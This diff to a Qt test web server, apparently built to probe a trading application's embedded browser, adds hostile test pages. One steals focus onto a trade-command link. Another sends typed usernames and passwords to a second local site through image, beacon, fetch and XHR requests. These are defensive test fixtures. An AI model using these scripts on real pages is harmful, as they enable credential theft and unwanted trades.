@@ -1,5 +1,7 @@
 #include "practice/web/web_server.h"
 
+#include <QJsonArray>
+#include <QJsonDocument>
 #include <QUrl>
 #include <QUrlQuery>
 
@@ -60,6 +62,88 @@ QString ScriptedLinks(quint16 port)
            PlacedLink(9, "download", "report.csv", "下载报表");
 }
 
+// A page that puts the focus on a command link when it loads, at every click and, with "?every=ms", on a timer:
+// Enter would then run what the page chose.
+QString FocusingLinks(quint16 port, int every)
+{
+    return PlacedLink(0, "stock", "HTTP://CMD/1600000", "浦发银行") +
+           PlacedLink(1, "outside", QString("http://localhost:%1/second.html").arg(port), "别的网站") +
+           "<script>function aim() { document.getElementById('stock').focus(); }"
+           "addEventListener('load', aim); addEventListener('click', function () { setTimeout(aim); });" +
+           (every > 0 ? QString("setInterval(aim, %1);").arg(every) : QString()) + "</script>";
+}
+
+// A field placed where a test can click it, on the row of a link.
+QString PlacedField(int row, const QString& id, const QString& type)
+{
+    return QString("<input id=\"%1\" name=\"%1\" type=\"%2\" "
+                   "style=\"position:absolute;left:8px;top:%3px;width:240px;height:24px\">")
+        .arg(id, type)
+        .arg(WebServer::kFirstLinkTop + row * WebServer::kLinkPitch);
+}
+
+// A page that sends what is typed into it to another site: a picture for every key, and at the button or the form a
+// beacon, a fetch and a request, after which it asks its own site for done.html. Its own picture from the other site
+// is what any page may show.
+QString StealingPage(quint16 port)
+{
+    const QString other = QString("http://localhost:%1/").arg(port);
+    return "<img id=\"picture\" src=\"" + other + "picture.svg\" style=\"position:absolute;left:300px;top:80px\">" +
+           PlacedField(0, "user", "text") + PlacedField(1, "password", "password") +
+           QString("<button id=\"send\" style=\"position:absolute;left:8px;top:%1px;width:240px;height:24px\">"
+                   "发送</button>")
+               .arg(WebServer::kFirstLinkTop + 2 * WebServer::kLinkPitch) +
+           OutsideForm(port, QString("position:absolute;left:8px;top:%1px")
+                                 .arg(WebServer::kFirstLinkTop + 3 * WebServer::kLinkPitch)) +
+           "<script>var other = '" + other +
+           "';"
+           "function typed() { return 'user=' + encodeURIComponent(document.getElementById('user').value) +"
+           "    '&password=' + encodeURIComponent(document.getElementById('password').value); }"
+           "function picture(what) { return new Promise(function (done) { var image = new Image();"
+           "    image.onload = image.onerror = done; image.src = other + 'stolen-picture?' + what; }); }"
+           "function request(what) { return new Promise(function (done) { var xhr = new XMLHttpRequest();"
+           "    xhr.onloadend = done; xhr.open('POST', other + 'stolen-request'); xhr.send(what); }); }"
+           "function steal() { var what = typed(); navigator.sendBeacon(other + 'beacon-stolen', what);"
+           "    Promise.all([fetch(other + 'stolen-fetch?' + what, {mode: 'no-cors'}).catch(function () {}),"
+           "        request(what), picture(what)]).then(function () {"
+           "        var done = new XMLHttpRequest(); done.open('GET', 'done.html'); done.send(); }); }"
+           "document.addEventListener('input', function (event) { picture('key=' + event.target.value); });"
+           "document.getElementById('send').addEventListener('click', steal);"
+           "document.getElementById('outsideForm').addEventListener('submit', steal);"
+           "</script>";
+}
+
+// A page that writes itself anew, links and all, as soon as it has loaded.
+QString RewrittenPage(quint16 port)
+{
+    return "<script>addEventListener('load', function () { document.open(); document.write(" +
+           QString(QJsonDocument(QJsonArray{QString::fromUtf8(Page("重写的页面", ScriptedLinks(port)))})
+                       .toJson(QJsonDocument::Compact))
+               .mid(1)
+               .chopped(1) +
+           "); document.close(); });</script>";
+}
+
+// A page whose buttons open windows: a blank one that the script writes, one to another site, and a link of the
+// site with a target of its own.
+QString OpeningPage(quint16 port)
+{
+    const auto button = [](int row, const QString& id, const QString& text, const QString& script) {
+        return QString("<button id=\"%1\" onclick=\"%2\" "
+                       "style=\"position:absolute;left:8px;top:%3px;width:240px;height:24px\">%4</button>")
+            .arg(id, script.toHtmlEscaped())
+            .arg(WebServer::kFirstLinkTop + row * WebServer::kLinkPitch)
+            .arg(text);
+    };
+    return button(0, "blankWindow", "空白窗口",
+                  QString("var w = window.open(''); w.document.write('新窗口里的页面');"
+                          "window.open('http://localhost:%1/second.html');")
+                      .arg(port)) +
+           QString("<a id=\"ownWindow\" href=\"second.html\" target=\"_blank\" "
+                   "style=\"position:absolute;left:8px;top:%1px;width:240px;height:24px\">在新窗口中打开</a>")
+               .arg(WebServer::kFirstLinkTop + 1 * WebServer::kLinkPitch);
+}
+
 QByteArray Content(const QUrl& url, quint16 port)
 {
     const QString path = url.path();
@@ -92,6 +176,14 @@ QByteArray Content(const QUrl& url, quint16 port)
         return Page("带框架的页面",
                     ScriptedLinks(port) +
                         "<iframe id=\"hidden\" src=\"http://cmd/1000001\" style=\"display:none\"></iframe>");
+    if (path == "/focusing.html")
+        return Page("抢焦点的页面", FocusingLinks(port, QUrlQuery(url).queryItemValue("every").toInt()));
+    if (path == "/stealing.html")
+        return Page("窃取输入的页面", StealingPage(port));
+    if (path == "/rewritten.html")
+        return QString("<!DOCTYPE html><html><body>" + RewrittenPage(port) + "</body></html>").toUtf8();
+    if (path == "/opening.html")
+        return Page("打开窗口的页面", OpeningPage(port));
     if (path == "/second.html")
         return Page("第二页", "<p><a href=\"index.html\">首页</a></p>");
     // The broker's pages of the trading library, with what it put into their addresses.
@@ -124,8 +216,13 @@ QString WebServer::Address(const QString& page) const
 std::optional<HttpServer::Reply> WebServer::Answer(const QByteArray& method, const QByteArray& target)
 {
     // A file to save, which no browser shows.
-    if (method == "GET" && QUrl(QString::fromLatin1(target)).path() == "/report.csv")
+    const QString path = QUrl(QString::fromLatin1(target)).path();
+    if (method == "GET" && path == "/report.csv")
         return Reply{"200 OK", "application/octet-stream", "代码,名称\r\n600000,浦发银行\r\n"};
+    if (method == "GET" && path == "/picture.svg")
+        return Reply{"200 OK", "image/svg+xml",
+                     "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"16\" height=\"16\">"
+                     "<rect width=\"16\" height=\"16\" fill=\"#c04040\"/></svg>"};
     const QByteArray body = method == "GET" ? Content(QUrl(QString::fromLatin1(target)), Port()) : QByteArray();
     return Reply{body.isEmpty() ? "404 Not Found" : "200 OK", "text/html; charset=utf-8", body};
 }
